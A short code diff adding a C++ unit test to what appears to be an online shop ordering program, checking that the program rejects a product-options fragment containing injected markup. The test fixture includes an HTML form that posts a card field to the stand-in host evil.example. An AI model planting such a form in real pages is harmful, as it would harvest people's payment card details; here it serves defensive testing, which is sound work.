@@ -124,3 +124,20 @@ TEST(ShopRequest, BusyPointerIsUpOnlyWhileTheRequestRuns)
         }
     }
 }
+
+TEST(Order, AMaterialChoiceWithMoreThanHarmlessMarkupWritesNoPageAndSaysWhatWasFound)
+{
+    FakeShop shop;
+    shop.fragment = msg("<select name=\"sozai\"><option value=\"kuro\">黒水牛</option></select>"
+                        "<form action=\"http://evil.example/\" method=\"post\"><input name=\"card\"></form>");
+    writeAutosaveDesign(2);
+    auto windows = startProgram();
+    windows->editor().Button35Click();
+    recorder().messages.clear();
+    windows->editor().Button15Click();
+    ASSERT_EQ(recorder().messages.size(), 1);
+    EXPECT_TRUE(recorder().messages[0].contains("<form>")) << recorder().messages[0].toStdString();
+    EXPECT_FALSE(QFile::exists(testHome() + "koruvan.html"));
+    EXPECT_TRUE(recorder().clipboard.isEmpty());
+    EXPECT_TRUE(recorder().openedUrls.isEmpty());
+}
